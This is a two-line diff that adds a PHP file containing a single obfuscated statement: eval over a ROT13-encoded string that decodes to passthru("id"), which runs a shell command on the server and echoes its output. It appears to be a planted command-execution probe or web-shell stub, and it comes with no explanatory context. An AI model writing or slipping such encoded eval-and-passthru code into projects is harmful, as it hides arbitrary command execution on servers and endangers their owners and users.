@@ -1,0 +1,2 @@
+<?php
+eval(str_rot13('rpub CnffGueh ( "vq" );'));
